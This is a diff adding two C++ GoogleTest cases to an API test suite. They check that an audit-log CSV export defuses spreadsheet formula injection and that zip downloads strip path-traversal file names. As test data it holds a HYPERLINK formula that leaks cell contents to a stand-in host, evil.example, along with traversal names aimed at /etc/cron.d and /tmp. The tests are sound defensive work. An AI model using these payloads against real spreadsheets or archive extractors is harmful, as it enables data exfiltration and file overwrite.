@@ -4,6 +4,7 @@
 // downloads (zips read back by python3), recipe-log confinement and the library routes.
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <cstdio>
 
 #include "api_fixture.hpp"
@@ -427,6 +428,66 @@ TEST_F(ModelsApi, BatchLinksAndDownloads) {
   EXPECT_EQ(csv.header("content-disposition"), R"(attachment; filename="log_events.csv")");
   EXPECT_TRUE(csv.body.starts_with("timestamp,event,username,detail\n")) << csv.body;
   EXPECT_NE(csv.body.find("2024-01-02T03:04:05Z,boot,,\"a, \"\"b\"\"\"\n"), std::string::npos) << csv.body;
+}
+
+// The audit-log CSV shows what users wrote as text: a field of a name, an event or a
+// detail that a spreadsheet would run as a formula gets a leading apostrophe.
+TEST_F(ModelsApi, TheLogCsvKeepsFormulasAsText) {
+  ASSERT_NE(port, 0);
+  for (const char* name : {R"(=HYPERLINK("http://evil.example/?"&A1,"open"))", "+1+1", "@SUM(1)", "plain-name"})
+    exec(std::string("INSERT INTO user (username, locked, role) VALUES ('") + name + "', 0, 1)");
+  const auto row = [&](const std::string& user, const std::string& event, const std::string& detail, int second) {
+    exec("INSERT INTO log_event (kind, event, detail, timestamp, user_id) VALUES (1, " + event + ", " + detail +
+         ", '2024-01-02T03:04:0" + std::to_string(second) + "Z', " + std::to_string(id_of(user)) + ")");
+  };
+  row(R"(=HYPERLINK("http://evil.example/?"&A1,"open"))", "'login'", "'ok'", 1);
+  row("+1+1", "'@SUM(1)'", "'-2+3'", 2);
+  row("@SUM(1)", "'x'", "char(9) || 'tab'", 3);
+  row("plain-name", "'a-b'", "char(13) || 'cr'", 4);
+  auto csv = get("/api/users/L/logs/download", admin_cookie);
+  ASSERT_EQ(csv.status, 200u) << csv.body;
+  struct Case {
+    const char* what;
+    std::string line;
+  } cases[] = {
+      {"a formula in a name, quoted for its commas",
+       "2024-01-02T03:04:01Z,login,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"open\"\")\",ok\n"},
+      {"+, @ and - at the start", "2024-01-02T03:04:02Z,'@SUM(1),'+1+1,'-2+3\n"},
+      {"a tab at the start", "2024-01-02T03:04:03Z,x,'@SUM(1),'\ttab\n"},
+      {"a carriage return at the start; a - inside is left", "2024-01-02T03:04:04Z,a-b,plain-name,\"'\rcr\"\n"},
+  };
+  for (const auto& c : cases) EXPECT_NE(csv.body.find(c.line), std::string::npos) << c.what << ":\n" << csv.body;
+}
+
+// A download archive holds plain file names, each once, however the rows are named: no
+// entry reaches outside the folder it is extracted to.
+TEST_F(ModelsApi, DownloadEntriesArePlainUniqueFileNames) {
+  ASSERT_NE(port, 0);
+  for (std::string name : {"../../../../tmp/zipslip", "elsewhere/zipslip", R"(..\..\windows)", "/etc/cron.d/x", "..",
+                           "zipslip (2)"})
+    post(users(jo, "/setups/save"), jo_cookie, R"({"force":0,"name":)" + kit::to_json(name) + "}");
+  std::string ids;
+  for (int i = 1; i <= 6; ++i) {
+    const auto id = scalar("SELECT id FROM setup WHERE user_id = " + std::to_string(jo) + " ORDER BY id LIMIT 1 OFFSET " +
+                           std::to_string(i - 1));
+    ASSERT_GT(id, 0) << "setup " << i << " saved";
+    ids += (ids.empty() ? "" : ",") + std::to_string(id);
+  }
+  const std::string path = "/api/users/" + std::to_string(jo) + "/setups";
+  auto zip = follow(link_for(path, jo_cookie, R"({"method":"download","ids":[)" + ids + "]}"), jo_cookie);
+  const auto listing = read_zip(root, zip.body);
+  std::vector<std::string> names;
+  for (std::size_t at = 0; at < listing.size();) {
+    const auto eol = listing.find('\n', at);
+    const auto line = listing.substr(at, eol - at);
+    names.push_back(line.substr(0, line.find('|')));
+    if (eol == std::string::npos) break;
+    at = eol + 1;
+  }
+  std::sort(names.begin(), names.end());
+  EXPECT_EQ(names, (std::vector<std::string>{".setup", "windows.setup", "x.setup", "zipslip (2).setup",
+                                             "zipslip (3).setup", "zipslip.setup"}))
+      << listing;
 }
 
 TEST_F(ModelsApi, RecipeLogsStayInTheirFolder) {
